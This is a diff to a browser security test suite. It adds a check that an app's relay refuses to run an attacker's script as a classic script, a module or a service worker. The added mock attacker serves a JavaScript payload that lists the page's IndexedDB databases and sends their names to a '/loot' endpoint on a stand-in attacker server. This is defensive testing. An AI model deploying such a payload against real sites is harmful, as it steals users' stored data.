@@ -25,7 +25,14 @@ interface Attacker {
   readonly loot: string[];
   /** How often a relay (or anyone) fetched the script page. */
   payloadFetches: number;
+  /** How often a relay (or anyone) fetched the attacker's JavaScript. */
+  scriptFetches: number;
 }
+
+// JavaScript that would run in the app's origin, as a classic script, a module or a service worker:
+// it marks that it ran and sends the page's databases home.
+const SCRIPT = (port: string) => `self.__attackerRan = true;
+indexedDB.databases().then((dbs) => fetch('http://127.0.0.1:${port}/loot?script=' + encodeURIComponent(JSON.stringify(dbs.map((d) => d.name))), { mode: 'no-cors' }));`;
 
 // Marks that it ran, then lists the page's databases and sends them home: in the app's origin
 // that is the app's store, whose key the page may use.
@@ -35,7 +42,7 @@ const PAYLOAD = (port: string) => `<!doctype html><html><head><title>waiting</ti
 </script></body></html>`;
 
 async function startAttacker(): Promise<Attacker> {
-  const attacker = { loot: [] as string[], payloadFetches: 0 } as { loot: string[]; payloadFetches: number; server: LocalServer; port: string };
+  const attacker = { loot: [] as string[], payloadFetches: 0, scriptFetches: 0 } as { loot: string[]; payloadFetches: number; scriptFetches: number; server: LocalServer; port: string };
   attacker.server = await startLocalServer((req, res) => {
     const url = new URL(req.url ?? '/', 'http://attacker');
     if (url.pathname === '/loot') {
@@ -44,6 +51,9 @@ async function startAttacker(): Promise<Attacker> {
     } else if (url.pathname === '/payload') {
       attacker.payloadFetches++;
       res.writeHead(200, { 'Content-Type': 'text/html' }).end(PAYLOAD(attacker.port));
+    } else if (url.pathname === '/script.js') {
+      attacker.scriptFetches++;
+      res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(SCRIPT(attacker.port));
     } else res.writeHead(200, { 'Content-Type': 'text/html' }).end('<!doctype html><html><body>a page of another site</body></html>');
   });
   attacker.port = new URL(attacker.server.url).port;
@@ -149,7 +159,39 @@ describe("an attack on the host's origin", () => {
     await Promise.all([opened.close(), app.close()]);
   });
 
-  it('step 4: a relay answer that were shown as a page anyway runs no script and has no origin of the app', async () => {
+  it("step 4: the app's own page cannot be led to run a relayed script, module or service worker", async () => {
+    const app = await context.newPage();
+    await app.goto(`${host.url}/`);
+    relayStatuses.length = 0;
+    const scriptAddress = relayAddress(host.url, host.token, `http://127.0.0.1:${attacker.port}/script.js`);
+    const outcomes = await app.evaluate(async (address) => {
+      const asScript = new Promise<string>((resolve) => {
+        const script = document.createElement('script');
+        script.src = address;
+        script.onload = () => resolve('ran');
+        script.onerror = () => resolve('refused');
+        document.head.append(script);
+      });
+      // Built at run time: the test's own bundler would otherwise rewrite the import.
+      const importModule = new Function('address', 'return import(address)') as (address: string) => Promise<unknown>;
+      const asModule = importModule(address).then(
+        () => 'ran',
+        () => 'refused',
+      );
+      const asServiceWorker = navigator.serviceWorker.register(address).then(
+        (registration) => `registered for ${registration.scope}`,
+        () => 'refused',
+      );
+      return { script: await asScript, module: await asModule, serviceWorker: await asServiceWorker, registrations: (await navigator.serviceWorker.getRegistrations()).length };
+    }, scriptAddress);
+    expect(outcomes).toEqual({ script: 'refused', module: 'refused', serviceWorker: 'refused', registrations: 0 });
+    await expect.poll(() => relayStatuses).toEqual([403, 403, 403]);
+    expect(await app.evaluate(() => (globalThis as { __attackerRan?: boolean }).__attackerRan)).toBeUndefined();
+    expect(attacker.scriptFetches).toBe(0);
+    await app.close();
+  });
+
+  it('step 5: a relay answer that were shown as a page anyway runs no script and has no origin of the app', async () => {
     const page = await context.newPage();
     // A browser that does not say what a request is for (no Sec-Fetch headers) would be given the
     // answer: fetch it that way and show it as the page, with the relay's own headers.
@@ -167,7 +209,7 @@ describe("an attack on the host's origin", () => {
     await page.close();
   });
 
-  it("step 5: another site cannot frame the app's page", async () => {
+  it("step 6: another site cannot frame the app's page", async () => {
     const page = await attackerPage(attacker.port);
     const framed = page.waitForResponse((response) => response.url() === `${host.url}/`);
     await page.evaluate((address) => {
